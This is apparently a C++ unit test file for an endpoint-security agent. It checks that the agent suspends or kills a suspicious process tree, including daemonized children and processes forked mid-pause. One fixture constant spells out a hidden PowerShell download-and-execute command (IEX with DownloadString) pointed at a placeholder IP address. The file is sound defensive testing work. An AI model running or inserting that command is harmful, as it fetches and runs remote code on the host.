// The tree a containment takes, on the fake machine: what started under the program, even when
// it was moved under another parent since; what started while the tree was being paused; and
// what the paused programs start later.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>

#include "support/temp_folder.h"
#include "watch/engine_parts.h"
#include "watch/watch_world.h"

namespace brevant::testing {
namespace {

constexpr const char* kCommand =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.7/a')\"";
const char* const kCmdPath = "C:\\Windows\\System32\\cmd.exe";

// explorer.exe (100) started CMD.EXE (200) with a download-and-run command, which the cycle and
// the responders contain. Before it was judged, 200 started 201, which started 202 and ended;
// 202 left its session, started the worker 203 and ended: 203 runs under 1 now.
struct Daemonized {
  Daemonized(uint8_t strength, bool lineage) : world(true, strength) {
    world.add(1, 0, "init", "/sbin/init", 7200);
    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    world.add(200, 100, "CMD.EXE", kCmdPath, 10, kCommand);
    world.add(203, 1, "worker.exe", "C:\\Users\\bob\\worker.exe", 9);
    if (lineage) {
      world.state.lineage = std::make_shared<ProcessLineage>();
      world.state.lineage->note_forks({{200, 100, 1}, {201, 200, 2}, {202, 201, 3}, {203, 202, 4}});
    }
  }
  std::vector<Json> cycle() { return world.cycle({world.start_of(200, "explorer.exe")}); }
  std::vector<uint32_t> ended() {
    std::vector<uint32_t> pids;
    for (auto [pid, code] : world.fake.processes.terminated()) pids.push_back(pid);
    return pids;
  }
  std::vector<ProcessPair> listed() {
    return world.state.paused.empty() ? std::vector<ProcessPair>{}
                                      : world.state.paused[0].members;
  }
  ProcessPair pair(uint32_t pid) { return {pid, world.row(pid).start}; }
  World world;
};

// Where the system records the processes made, the daemon is part of the tree; where it does
// not, the walk by the current parent is all there is, and the daemon is missed.
TEST(ProcessTree, TheCycleTakesADaemonTheProgramStartedWhereTheStartsAreRecorded) {
  for (bool lineage : {true, false}) {
    Daemonized pause(0, lineage);
    std::vector<Json> cases = pause.cycle();
    ASSERT_EQ(cases.size(), 1u) << lineage;
    EXPECT_EQ(cases[0]["actions"][0]["programs"], lineage ? 2 : 1) << lineage;
    EXPECT_EQ(pause.world.suspends(203), lineage ? 1 : 0) << lineage;
    auto members = lineage ? std::vector<ProcessPair>{pause.pair(200), pause.pair(203)}
                           : std::vector<ProcessPair>{pause.pair(200)};
    EXPECT_EQ(pause.listed(), members) << lineage;

    Daemonized kill(2, lineage);
    cases = kill.cycle();
    ASSERT_EQ(cases.size(), 1u) << lineage;
    EXPECT_EQ(kill.ended(), lineage ? (std::vector<uint32_t>{203, 200}) : std::vector<uint32_t>{200})
        << lineage;
  }
}

TEST(ProcessTree, TheRespondersEndADaemonWithTheShellAndCleanUpAfterIt) {
  Daemonized d(2, true);
  ProcessPair shell = d.pair(200);
  ASSERT_TRUE(respond_to_start(d.world.state, d.world.start_of(200, "explorer.exe"), d.world.now));
  EXPECT_EQ(d.ended(), (std::vector<uint32_t>{203, 200}));
  ASSERT_EQ(d.world.state.pending_cleanups.size(), 1u);
  std::vector<uint32_t> cleaned;
  for (const ProcessEntry& row : d.world.state.pending_cleanups[0].programs)
    cleaned.push_back(row.pid);
  EXPECT_EQ(cleaned, (std::vector<uint32_t>{203, 200}));
  EXPECT_EQ(d.world.state.responder_actions.at(shell)["programs"], 2);
}

// A child forked between the reading of the process table and its parent's suspension is paused
// too: the tree is listed again once it is suspended (from the records of processes made where
// the system keeps them, else from the whole table).
TEST(ProcessTree, APauseTakesWhatStartedWhileTheTreeWasSuspended) {
  for (bool records : {true, false}) {
    World world(true, 0);
    world.fake.processes.keeps_forks = records;
    world.state.lineage = std::make_shared<ProcessLineage>();
    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    world.add(200, 100, "CMD.EXE", kCmdPath, 10, kCommand);
    world.add(201, 200, "forker.exe", "C:\\Users\\bob\\forker.exe", 9);
    int forks = 0;
    world.fake.processes.before_suspend = [&](uint32_t pid) {
      // Each child forks one of its own just before it is stopped, twice over; the second moves
      // under 1 at once (its maker is stopped, not gone, but the walk must not need its parent).
      if (pid < 201 || forks >= 2) return;
      ++forks;
      uint32_t child = 300 + pid;
      world.fake.processes.add({.pid = child,
                                .parent = forks == 2 && records ? 1u : pid,
                                .name = "child.exe",
                                .path = "C:\\Users\\bob\\child.exe",
                                .start = filetime_of(world.now)});
      world.fake.processes.record_fork(child, pid);
    };
    std::vector<Json> cases = world.cycle({world.start_of(200, "explorer.exe")});
    ASSERT_EQ(cases.size(), 1u) << records;
    EXPECT_EQ(cases[0]["actions"][0]["programs"], 4) << records;
    for (uint32_t pid : {200u, 201u, 501u, 801u}) EXPECT_EQ(world.suspends(pid), 1) << pid;
    ASSERT_EQ(world.state.paused.size(), 1u) << records;
    EXPECT_EQ(world.state.paused[0].members.size(), 4u) << records;
  }
}

// Later cycles pause what a paused program started since (one the table had not shown), and the
// case grows with it; a pause a responder made waits until the cycle takes its case over, and
// nothing that started elsewhere is touched.
TEST(ProcessTree, LaterCyclesPauseNewDescendantsOfAPausedProgram) {
  Daemonized d(0, true);
  d.world.add(150, 100, "notepad.exe", "C:\\Windows\\notepad.exe", 5);
  ASSERT_EQ(d.cycle().size(), 1u);
  ASSERT_EQ(d.listed().size(), 2u);

  d.world.add(204, 203, "child.exe", "C:\\Users\\bob\\child.exe", 1);
  d.world.add(205, 1, "late.exe", "C:\\Users\\bob\\late.exe", 1);
  d.world.state.lineage->note_forks({{205, 200, 5}});
  d.world.add(151, 150, "child.exe", "C:\\Users\\bob\\child.exe", 1);
  d.world.advance(5);
  d.world.cycle();
  EXPECT_EQ(d.world.suspends(204), 1);
  EXPECT_EQ(d.world.suspends(205), 1);
  EXPECT_EQ(d.world.suspends(151), 0);
  EXPECT_EQ(d.listed(), (std::vector<ProcessPair>{d.pair(200), d.pair(203), d.pair(205),
                                                  d.pair(204)}));
  // Nothing new: nothing more happens.
  d.world.advance(5);
  d.world.cycle();
  EXPECT_EQ(d.world.suspends(204), 1);
  EXPECT_EQ(d.listed().size(), 4u);
}

TEST(ProcessTree, AResponderPauseGrowsOnlyOnceTheCycleTookItOver) {
  World world(true, 0);
  world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
  world.add(200, 100, "CMD.EXE", kCmdPath, 10, kCommand);
  ASSERT_TRUE(respond_to_start(world.state, world.start_of(200, "explorer.exe"), world.now));
  world.add(201, 200, "child.exe", "C:\\Users\\bob\\child.exe", 1);
  // A cycle that judges nothing: the responder's pause is not taken over yet.
  world.cycle();
  EXPECT_EQ(world.suspends(201), 0);
}

// A pause holds until it is let go: a paused member another process resumed is suspended again
// at the next cycle; once `forget` has taken a case off the list (or removed the whole list), the
// agent lets its members go running and never suspends them again.
TEST(ProcessTree, LaterCyclesStopAResumedMemberAgainUntilForgotten) {
  for (bool whole_list : {true, false}) {
    SCOPED_TRACE(whole_list ? "the list removed" : "the case taken off the list");
    TempFolder folder;
    Daemonized d(0, true);
    d.world.state.state_folder = folder.path();
    ASSERT_EQ(d.cycle().size(), 1u);
    ASSERT_EQ(d.world.suspends(203), 1);
    d.world.fake.processes.update(203, [](fakes::FakeProcess& p) { p.suspend_count = 0; });
    d.world.advance(5);
    d.world.cycle();
    EXPECT_EQ(d.world.suspends(203), 1);
    EXPECT_EQ(d.world.suspends(200), 1);

    if (whole_list) {
      std::filesystem::remove(folder.file("kestrane-paused.json"));
    } else {
      folder.write("kestrane-paused.json",
                   R"({"0123456789abcdef0123456789abcdef":{"members":[[999,1]],"name":"x"}})");
    }
    d.world.advance(5);
    d.world.cycle();
    EXPECT_EQ(d.world.suspends(200), 0);
    EXPECT_EQ(d.world.suspends(203), 0);
    EXPECT_TRUE(d.world.fake.processes.left_suspended().empty());
    EXPECT_TRUE(d.world.state.paused.empty());
    d.world.fake.processes.update(203, [](fakes::FakeProcess& p) { p.suspend_count = 0; });
    d.world.advance(5);
    d.world.cycle();
    EXPECT_EQ(d.world.suspends(203), 0);
    EXPECT_EQ(d.world.suspends(200), 0);
  }
}

// A walk reads the lineage in place: what was noted after the family was made is seen.
TEST(ProcessTree, AWalkReadsTheLineageInPlace) {
  Daemonized d(0, true);
  d.world.add(204, 1, "worker.exe", "C:\\Users\\bob\\worker.exe", 1);
  std::vector<ProcessEntry> table = d.world.snapshot->lock()->processes;
  ProcessFamily family(table, d.world.state.lineage.get());
  auto children = [&] {
    std::vector<uint32_t> pids;
    for (const ProcessEntry& child : family.children(d.world.row(200))) pids.push_back(child.pid);
    return pids;
  };
  EXPECT_EQ(children(), (std::vector<uint32_t>{203}));
  d.world.state.lineage->note_forks({{204, 200, 5}});
  EXPECT_EQ(children(), (std::vector<uint32_t>{203, 204}));
}

}  // namespace
}  // namespace brevant::testing
